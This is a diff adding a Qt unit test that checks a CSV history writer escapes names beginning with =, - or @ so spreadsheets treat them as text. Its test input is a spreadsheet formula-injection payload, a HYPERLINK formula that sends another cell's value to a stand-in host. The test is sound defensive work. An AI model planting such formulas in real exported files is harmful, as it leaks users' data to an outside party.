@@ -35,6 +35,7 @@ private Q_SLOTS:
     void damagedFileIsKeptAsideUnread_data();
     void damagedFileIsKeptAsideUnread();
     void rowsOfTheFileAreKeptByteForByte();
+    void formulasAreWrittenAsText();
     void failedWriteKeepsTheOldFile();
     void unreadableFileIsNotOverwritten();
     void sentencesAsSaved_data();
@@ -160,6 +161,22 @@ void TestHistory::rowsOfTheFileAreKeptByteForByte()
     QCOMPARE(read.entries.size(), 2);
     QCOMPARE(read.entries[0].student.family, QStringLiteral("Cole"));
     QCOMPARE(read.entries[0].sentences[9].type, 0); // a variant without its type is no choice
+}
+
+// A spreadsheet that opens the history runs none of the names as a formula.
+void TestHistory::formulasAreWrittenAsText()
+{
+    const history::Entry entry =
+        historyEntry("=HYPERLINK(\"http://x.example/?\"&B2,\"click\")", "-Cole", {{1, 1}}, "@10B");
+    QVERIFY(history::append(path, entry).ok());
+    QCOMPARE(fileBytes(path),
+             Heading +
+                 "2026-03-07,\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\","
+                 "'-Cole,'@10B,/refs/rf-c.doc,1,1" +
+                 QByteArray(18, ',') + "\r\n");
+    const history::Read read = history::load(path);
+    QVERIFY(read.outcome.ok());
+    compareEntries(read.entries, {entry});
 }
 
 void TestHistory::failedWriteKeepsTheOldFile()
